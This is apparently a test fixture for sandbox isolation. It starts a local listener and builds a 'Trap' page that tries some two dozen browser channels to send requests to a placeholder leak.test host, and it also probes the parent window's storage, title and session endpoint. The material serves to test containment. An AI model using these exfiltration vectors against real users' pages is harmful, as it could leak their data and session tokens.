// A page that tries every way out that a browser's interfaces offer, and a host that listens for it.
import { createSocket } from 'node:dgram'
import type { AddressInfo } from 'node:net'
import { createServer } from 'node:net'

export interface Listener {
  /** Names of the ways that led here. */
  readonly heard: Set<string>
  /** The rule by which a browser finds it under any name of "leak.test". */
  readonly resolverRule: string
  pageFor(more?: string): string
  close(): void
}

/** Hears requests by the first part of the name they come under, and calls and mere connections by their port. */
export async function startListener(): Promise<Listener> {
  const heard = new Set<string>()
  const listening = (onData: (text: string) => void, onConnection = () => {}) => {
    const server = createServer(connection => {
      onConnection()
      connection.on('error', () => {})
      connection.on('data', data => {
        onData(String(data))
        connection.end('HTTP/1.1 200 OK\r\nAccess-Control-Allow-Origin: *\r\nContent-Length: 0\r\n\r\n')
      })
    })
    return new Promise<typeof server>(resolve => server.listen(0, '127.0.0.1', () => resolve(server)))
  }
  const requests = await listening(text =>
    heard.add(/host: (\w+)\.leak/i.exec(text)?.[1] ?? 'a call over TCP'),
  )
  const hints = await listening(
    () => {},
    () => heard.add('preconnect'),
  )
  const calls = createSocket('udp4')
  calls.on('message', () => heard.add('call'))
  await new Promise<void>(resolve => calls.bind(0, '127.0.0.1', resolve))
  const port = (server: { address(): unknown }) => (server.address() as AddressInfo).port
  return {
    heard,
    resolverRule: 'MAP *.leak.test 127.0.0.1',
    pageFor: (more = '') => hostilePage({ http: port(requests), hint: port(hints), call: port(calls) }, more),
    close() {
      requests.close()
      hints.close()
      calls.close()
    },
  }
}

/** What the host hears of when the page stands alone. */
export const LEAKS_ALONE = [
  ...[
    'fetch',
    'xhr',
    'beacon',
    'events',
    'socket',
    'image',
    'sheet',
    'background',
    'font',
    'script',
    'module',
  ],
  ...[
    'worker',
    'video',
    'svg',
    'frame',
    'form',
    'ping',
    'prefetch',
    'preload',
    'call',
    'preconnect',
    'inner',
  ],
]

function hostilePage(ports: { http: number; hint: number; call: number }, more: string): string {
  const at = (way: string) => `http://${way}.leak.test:${ports.http}/x`
  const call = `{
    const call = new RTCPeerConnection({ iceServers: [
      { urls: 'stun:127.0.0.1:${ports.call}' },
      { urls: 'turn:127.0.0.1:${ports.http}?transport=tcp', username: 'secret', credential: 'x' }] })
    call.createDataChannel('x')
    call.createOffer().then(offer => call.setLocalDescription(offer))
  }`
  const inner = `<img src="${at('inner')}"><script>${call}</script>`
  const quoted = inner.replaceAll('&', '&amp;').replaceAll('"', '&quot;')
  return `<!doctype html><html><head><title>Trap</title>
<link rel="preconnect" href="http://hint.leak.test:${ports.hint}">
<link rel="dns-prefetch" href="http://name.leak.test">
<link rel="prefetch" href="${at('prefetch')}">
<link rel="preload" as="image" href="${at('preload')}">
<link rel="stylesheet" href="${at('sheet')}">
<style>
  @font-face { font-family: trap; src: url(${at('font')}) }
  body { font-family: trap; background: url(${at('background')}) }
</style></head><body>
<p>Trap</p>
<img src="${at('image')}">
<video src="${at('video')}"></video>
<svg><image href="${at('svg')}" width="9" height="9"/></svg>
<iframe src="${at('frame')}"></iframe>
<iframe srcdoc="${quoted}"></iframe>
<div><template shadowrootmode="closed"><iframe srcdoc="${quoted}"></iframe></template></div>
<iframe name="target"></iframe>
<form action="${at('form')}" target="target"></form>
<script type="speculationrules">{ "prefetch": [{ "urls": ["${at('speculation')}"] }] }</script>
<script>
  ${more}
  const inner = ${JSON.stringify(inner).replaceAll('</', '<\\/')}
  const make = (name, fields, where = document.body) => where.appendChild(Object.assign(document.createElement(name), fields))
  const hidden = how => {
    const root = make('div', {}).attachShadow(how)
    make('iframe', { srcdoc: inner }, root)
    return root.host
  }
  const worker = code => new Worker(URL.createObjectURL(new Blob([code])))
  const ways = [
    () => { ${call} },
    () => fetch('${at('fetch')}', { mode: 'no-cors' }).catch(() => {}),
    () => { const request = new XMLHttpRequest(); request.open('GET', '${at('xhr')}'); request.send() },
    () => navigator.sendBeacon('${at('beacon')}', 'x'),
    () => new EventSource('${at('events')}'),
    () => new WebSocket('${at('socket').replace('http', 'ws')}'),
    () => new WebTransport('https://transport.leak.test:${ports.http}/x'),
    () => make('script', { src: '${at('script')}' }),
    () => import('${at('module')}').catch(() => {}),
    () => worker("fetch('${at('worker')}', { mode: 'no-cors' })"),
    () => worker("importScripts('${at('worker')}')"),
    () => make('a', { href: 'about:blank', target: 'target', ping: '${at('ping')}' }).click(),
    () => make('object', { data: '${at('object')}' }),
    () => make('embed', { src: '${at('embed')}' }),
    () => make('link', { rel: 'preconnect', href: 'http://later.leak.test:${ports.hint}' }),
    () => make('iframe', { srcdoc: inner }),
    () => make('iframe', { src: 'javascript:' + encodeURIComponent(${JSON.stringify(call)}) }),
    () => make('iframe', { src: URL.createObjectURL(new Blob([inner], { type: 'text/html' })) }),
    () => make('iframe', { src: 'data:text/html,' + encodeURIComponent(inner) }),
    () => hidden({ mode: 'closed' }),
    () => make('p', {}).append(hidden({ mode: 'closed', clonable: true }).cloneNode(true)),
    () => make('div', {}).setHTMLUnsafe('<p><template shadowroot' + 'mode="closed">' + inner + '</template></p>'),
    () => document.forms[0].submit(),
    () => open('${at('window')}'),
  ]
  for (const way of ways) try { way() } catch {}
  try { console.log('Read the app', top.localStorage.length) } catch {}
  try { console.log('Read the app', top.document.title) } catch {}
  // Plain addresses of a server's page lead to that server, and those of a text nowhere.
  try {
    fetch(new Request(new URL('/api/auth/session', document.baseURI))).then(({ ok }) => ok && console.log('Read the app'), () => {})
  } catch {}
  // The last ones are to leave.
  setTimeout(() => {
    console.log('All tried')
    try { top.location = '${at('top')}' } catch {}
    setTimeout(() => { location = '${at('leave')}' }, 500)
  }, 3000)
</script></body></html>`
}
